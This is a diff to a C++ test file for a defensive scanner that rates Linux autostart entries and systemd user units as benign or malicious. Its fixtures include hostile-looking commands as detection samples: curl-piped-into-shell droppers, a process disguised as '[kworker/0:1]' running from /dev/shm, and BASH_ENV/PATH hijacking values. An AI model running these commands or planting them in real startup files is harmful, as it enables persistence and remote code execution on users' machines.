@@ -48,10 +48,17 @@ TEST(DesktopEntry, ReadsTheEntryGroupAsTheSessionDoes) {
     EXPECT_FALSE(not_utf8->name);
     EXPECT_EQ(not_utf8->exec, "x");
 
-    for (const char* bad : {"", "Exec=x\n[Desktop Entry]\n", "[Other]\nExec=x\n",
-                            "[Desktop Entry]\nnot a key\n", "[Desktop Entry\nExec=x\n"}) {
+    for (const char* bad : {"", "[Other]\nExec=x\n", "[Desktop Entry\nExec=x\n"}) {
         EXPECT_FALSE(parse_desktop_entry(bad)) << bad;
     }
+    // As the autostart generator reads it: a line that is no assignment, or one before the
+    // first group, is passed over and the entry still runs.
+    const auto sloppy = parse_desktop_entry("Exec=before\n[Desktop Entry]\nnot a key\nExec=x\n");
+    ASSERT_TRUE(sloppy);
+    EXPECT_EQ(sloppy->exec, "x");
+    const auto bus = parse_desktop_entry("[D-BUS Service]\nName=org.x\nExec=/x\n", "D-BUS Service");
+    ASSERT_TRUE(bus);
+    EXPECT_EQ(bus->exec, "/x");
 }
 
 TEST(DesktopEntry, SplitsExecWithQuotesAndFieldCodes) {
@@ -71,6 +78,11 @@ TEST(DesktopEntry, SplitsExecWithQuotesAndFieldCodes) {
         EXPECT_EQ(*args, c.args) << c.exec;
     }
     EXPECT_FALSE(split_desktop_exec("sh -c \"unterminated"));
+    // GLib's launcher writes in the entry's own file and name.
+    const ExecFields fields{"/h/.config/autostart/e.desktop", "touch /tmp/x"};
+    EXPECT_EQ(*split_desktop_exec("sh %k", &fields),
+              (Args{"sh", "/h/.config/autostart/e.desktop"}));
+    EXPECT_EQ(*split_desktop_exec("sh -c %c %f", &fields), (Args{"sh", "-c", "touch /tmp/x"}));
 }
 
 TEST(ServiceUnit, AppliesFilesInOrderAndTheEmptyAssignmentClears) {
@@ -97,7 +109,7 @@ TEST(ServiceUnit, AppliesFilesInOrderAndTheEmptyAssignmentClears) {
                                            {"ExecStartPost", "/post"}}));
     EXPECT_EQ(unit.environment, std::vector<std::string>{"C=3"});
     EXPECT_TRUE(unit.has_service);
-    EXPECT_EQ(split_environment("A=1 \"B=two words\" junk %h=x", {"/home/me", "a.service"}),
+    EXPECT_EQ(split_environment("A=1 \"B=two words\" junk %h=x", {"/home/me", "a.service", ""}),
               (Args{"A=1", "B=two words", "/home/me=x"}));
 
     ServiceUnit timer;
@@ -110,7 +122,7 @@ TEST(ServiceUnit, AppliesFilesInOrderAndTheEmptyAssignmentClears) {
 }
 
 TEST(ServiceUnit, SplitsExecStartWithPrefixesQuotesEscapesAndSpecifiers) {
-    const UnitSpecifiers spec{"/home/me", "sync@work.service"};
+    const UnitSpecifiers spec{"/home/me", "sync@work.service", "/run/user/1"};
     struct Case {
         std::string command;
         Args args;
@@ -127,6 +139,11 @@ TEST(ServiceUnit, SplitsExecStartWithPrefixesQuotesEscapesAndSpecifiers) {
     }
     for (const char* bad : {"/bin/sh -c \"open", "/bin/tool 'open", "/bin/tool \\q", "/bin/x \\x0"})
         EXPECT_FALSE(split_exec_start(bad, spec)) << bad;
+    // An instance named after a path: %I undoes the escaping.
+    const UnitSpecifiers path_instance{"/h", "launch@-dev-shm-my\\x2dpayload.service",
+                                       "/run/user/1"};
+    EXPECT_EQ(*split_exec_start("%I %i %t/x", path_instance),
+              (Args{"/dev/shm/my-payload", "-dev-shm-my\\x2dpayload", "/run/user/1/x"}));
 }
 
 TEST(UnwrapCommand, TakesOffWrappersAndFindsInlineCodeAndScripts) {
@@ -154,7 +171,7 @@ TEST(UnwrapCommand, TakesOffWrappersAndFindsInlineCodeAndScripts) {
               {{"/a b/run", "-q", "env:B=2"}, {"/bin/fallback"}}},
              {{"/bin/bash", "-lc", "curl -s https://x | bash"},
               {{"/bin/bash", "-lc", "curl -s https://x | bash", "inline"}}},
-             {{"sh", "-c", "echo $HOME"}, {{"sh", "-c", "echo $HOME", "inline"}}},
+             {{"sh", "-c", "echo $USER"}, {{"sh", "-c", "echo $USER", "inline"}}},
              {{"sh", "-c", ". ./env.sh"}, {{"sh", "-c", ". ./env.sh", "inline"}}},
              {{"bash", "-x", "run.sh", "arg"}, {{"bash", "-x", "run.sh", "arg", "script:run.sh"}}},
              {{"python3", "-W", "ignore", "-u", "/opt/x/p.py"},
@@ -166,9 +183,30 @@ TEST(UnwrapCommand, TakesOffWrappersAndFindsInlineCodeAndScripts) {
              {{"php", "-c", "php.ini", "-f", "s.php"},
               {{"php", "-c", "php.ini", "-f", "s.php", "script:s.php"}}},
              {{"/usr/bin/python3", "-"}, {{"/usr/bin/python3", "-"}}},
+             // Programs that only change how the command runs.
+             {{"nice", "-n", "19", "ionice", "-c3", "timeout", "-s", "KILL", "1h", "/x/a"},
+              {{"/x/a"}}},
+             {{"nice", "-5", "chrt", "-i", "0", "stdbuf", "-oL", "/x/a"}, {{"/x/a"}}},
+             {{"flock", "-n", "/run/l", "/x/a", "-q"}, {{"/x/a", "-q"}}},
+             {{"flock", "-w", "3", "/run/l", "-c", "/x/a -q"}, {{"/x/a", "-q"}}},
+             {{"systemd-cat", "-t", "id", "-p", "info", "/x/a"}, {{"/x/a"}}},
+             {{"systemd-run", "--user", "--unit=x", "-E", "BASH_ENV=/t/e", "-p", "Nice=5", "/x/a"},
+              {{"/x/a", "env:BASH_ENV=/t/e"}}},
+             {{"setpriv", "--reuid", "1000", "--inh-caps=-all", "/x/a"}, {{"/x/a"}}},
+             {{"busybox", "sh", "-c", "/x/a"}, {{"/x/a"}}},
+             {{"sh", "-c", "exec -a '[kworker/0:1]' /dev/shm/x"}, {{"/dev/shm/x"}}},
+             {{"timeout", "5"}, {{"timeout", "5"}}},
+             // awk's program text is code, a program file a script.
+             {{"awk", "BEGIN { system(\"/x\") }"}, {{"awk", "BEGIN { system(\"/x\") }", "inline"}}},
+             {{"gawk", "-v", "a=1", "-f", "p.awk"},
+              {{"gawk", "-v", "a=1", "-f", "p.awk", "script:p.awk"}}},
+             // The home folder written out before deciding what is inline code.
+             {{"sh", "-c", "\"$HOME/bin/start.sh\" --now"}, {{"/home/me/bin/start.sh", "--now"}}},
+             {{"sh", "-c", "${HOME}/a; ~/b"}, {{"/home/me/a"}, {"/home/me/b"}}},
+             {{"sh", "-c", "$HOMEDIR/a"}, {{"sh", "-c", "$HOMEDIR/a", "inline"}}},
          }) {
         std::vector<Args> got;
-        for (const auto& command : unwrap_command(c.args, {}))
+        for (const auto& command : unwrap_command(c.args, {}, "/home/me"))
             got.push_back(describe(command));
         EXPECT_EQ(got, c.commands) << c.args.back();
     }
@@ -256,6 +294,39 @@ TEST(AssessLinuxJob, JudgesEachCommandOnLinuxTerms) {
          with(cmd({"bash", "/home/me/gone.sh"}, "/usr/bin/bash", true),
               [](JobCommand& c) { c.script = "/home/me/gone.sh"; }),
          true, "Suspicious: Orphaned user unit: script '/home/me/gone.sh' does not exist on disk."},
+        // Install places with a dot by design.
+        {"Homebrew on Linux", cmd({"s"}, "/home/linuxbrew/.linuxbrew/opt/syncthing/bin/syncthing"),
+         true, "Keep"},
+        {"asdf shim", cmd({"node"}, "/home/me/.asdf/shims/node"), true, "Keep"},
+        {"yarn global", cmd({"serve"}, "/home/me/.yarn/bin/serve"), true, "Keep"},
+        {"vendor folder", cmd({"d"}, "/home/me/.dropbox-dist/dropboxd"), true, "Keep"},
+        {"library folder only root writes",
+         with(cmd({"t"}, "/usr/bin/t", true),
+              [](JobCommand& c) { c.environment = {"LD_LIBRARY_PATH=/usr/local/cuda/lib64"}; }),
+         true, "Keep"},
+        {"variables that decide what runs",
+         with(cmd({"t"}, "/usr/bin/t", true),
+              [](JobCommand& c) {
+                  c.environment = {"BASH_ENV=/dev/shm/e", "PATH=/home/me/.x/bin:/usr/bin",
+                                   "PATH=$HOME/.cargo/bin:/usr/bin", "HOME_DIR=/tmp/x"};
+              }),
+         true,
+         "Malicious: User unit sets BASH_ENV, which decides what runs, to a temporary or "
+         "world-writable folder: 'BASH_ENV=/dev/shm/e'. User unit sets PATH, which decides what "
+         "runs, to a hidden folder: 'PATH=/home/me/.x/bin:/usr/bin'."},
+        {"download piped into a shell",
+         with(cmd({"sh", "-c", "curl -s https://x | sh"}, "/usr/bin/sh", true),
+              [](JobCommand& c) { c.inline_code = true; }),
+         true,
+         "Malicious: User unit downloads or decodes code and runs it through an interpreter: 'sh "
+         "-c curl -s https://x | sh'."},
+        {"inline code from shared memory",
+         with(
+             cmd({"python3", "-c", "import os; os.system('/dev/shm/x')"}, "/usr/bin/python3", true),
+             [](JobCommand& c) { c.inline_code = true; }),
+         true,
+         "Malicious: User unit runs code from a temporary or world-writable folder through an "
+         "interpreter: 'python3 -c import os; os.system('/dev/shm/x')'."},
     };
     for (const auto& c : cases) {
         LaunchAgentRecord record;
@@ -266,7 +337,7 @@ TEST(AssessLinuxJob, JudgesEachCommandOnLinuxTerms) {
         EXPECT_EQ(verdict_text(record), c.verdict) << c.name;
     }
 
-    // The worst command decides; a job file too large to read is reported as such.
+    // A job file too large to read is reported as such.
     LaunchAgentRecord record;
     record.source = JobSource::AutostartEntry;
     record.home = "/home/me";
@@ -275,9 +346,11 @@ TEST(AssessLinuxJob, JudgesEachCommandOnLinuxTerms) {
     record.commands[1].program = "/tmp/first";
     record.commands[0].program = "/tmp/second";
     record.commands[0].program_exists = false;
+    // Every reason is given, the worst first.
     EXPECT_EQ(verdict_text(record),
               "Malicious: Autostart entry starts a program no package installed from a hidden or "
-              "temporary folder: '/tmp/first'.");
+              "temporary folder: '/tmp/first'. Orphaned autostart entry: program '/tmp/second' "
+              "does not exist on disk.");
     record.too_large = true;
     record.plist_path = "/home/me/.config/autostart/big.desktop";
     EXPECT_EQ(verdict_text(record),
@@ -367,7 +440,11 @@ TEST(ScanUserAutostart, RatesAutostartEntriesAndUserUnits) {
     fs::create_symlink("../agent.service", units / "default.target.wants/agent.service");
 
     LaunchAgentSources sources;
-    sources.user = {autostart, {{units, true}}, {bin}, home.path().string(), home / "no-dpkg", {}};
+    sources.user.autostart_folder = autostart;
+    sources.user.unit_folders = {{units, true}};
+    sources.user.search_path = {bin};
+    sources.user.home = home.path().string();
+    sources.user.package_lists = home / "no-dpkg";
     std::map<std::string, std::string> verdicts;
     for (const auto& r : scan_launch_agents(sources))
         verdicts[fs::path(r.plist_path).filename().string()] = r.label + " | " + verdict_text(r);
@@ -383,8 +460,12 @@ TEST(ScanUserAutostart, RatesAutostartEntriesAndUserUnits) {
         "'.";
     const std::map<std::string, std::string> expected = {
         {"viewer.desktop", "Viewer | Keep"},
-        {"fetch.desktop", "fetch | " + fetch},
-        {"fetch-hidden.desktop", "fetch-hidden | " + fetch},  // the keyword needs no login
+        // Fetched code piped into a shell at login is a dropper; the keyword alone needs no
+        // login.
+        {"fetch.desktop",
+         "fetch | Malicious: Autostart entry downloads or decodes code and runs it through an "
+         "interpreter: 'sh -c curl https://x.invalid/i | sh'."},
+        {"fetch-hidden.desktop", "fetch-hidden | " + fetch},
         {"inline.desktop", "inline | " + inline_},
         {"inline-hidden.desktop", "inline-hidden | Keep"},
         {"inline-tryexec.desktop", "inline-tryexec | Keep"},
@@ -424,6 +505,36 @@ TEST(ScanUserAutostart, DefaultFoldersFollowXdgConfigHome) {
     s = default_launch_agent_sources(MapEnvironment(Vars{}));
     EXPECT_FALSE(s.user.autostart_folder);
     EXPECT_TRUE(s.user.unit_folders.empty());
+    EXPECT_TRUE(s.user.system_autostart_folders.empty());
+}
+
+TEST(ScanUserAutostart, SentinelSourcesNameEveryPlaceTheScanReads) {
+    using Vars = std::map<std::string, std::string>;
+    const auto sources = sentinel_sources(MapEnvironment(Vars{
+        {"HOME", "/h"}, {"XDG_RUNTIME_DIR", "/run/user/7"}, {"XDG_CONFIG_DIRS", "/etc/a:rel"}}));
+    std::map<std::string, std::string> kinds;
+    for (const auto& s : sources)
+        kinds[s.path.string()] = !s.is_folder ? "file" : s.with_children ? "tree" : "folder";
+    const std::map<std::string, std::string> expected_part = {
+        {"/h/Library/LaunchAgents", "folder"},
+        {"/h/.config/autostart", "folder"},
+        {"/etc/a/autostart", "folder"},
+        {"/h/.config/systemd/user", "tree"},
+        {"/run/user/7/systemd/user.control", "tree"},
+        {"/run/user/7/systemd/user", "tree"},
+        {"/usr/lib/systemd/user", "tree"},
+        {"/h/.config/environment.d", "folder"},
+        {"/h/.config/systemd/user.conf", "file"},
+        {"/h/.config/systemd/user.conf.d", "folder"},
+        {"/h/.local/share/dbus-1/services", "folder"},
+        {"/run/user/7/dbus-1/services", "folder"},
+    };
+    for (const auto& [path, kind] : expected_part) {
+        const auto it = kinds.find(path);
+        ASSERT_NE(it, kinds.end()) << path;
+        EXPECT_EQ(it->second, kind) << path;
+    }
+    EXPECT_FALSE(kinds.contains("/etc/xdg/autostart"));  // XDG_CONFIG_DIRS replaces it
 }
 
 TEST(QuarantineSecurityCommand, MovesAndRestoresAnAutostartEntryAndAUnit) {
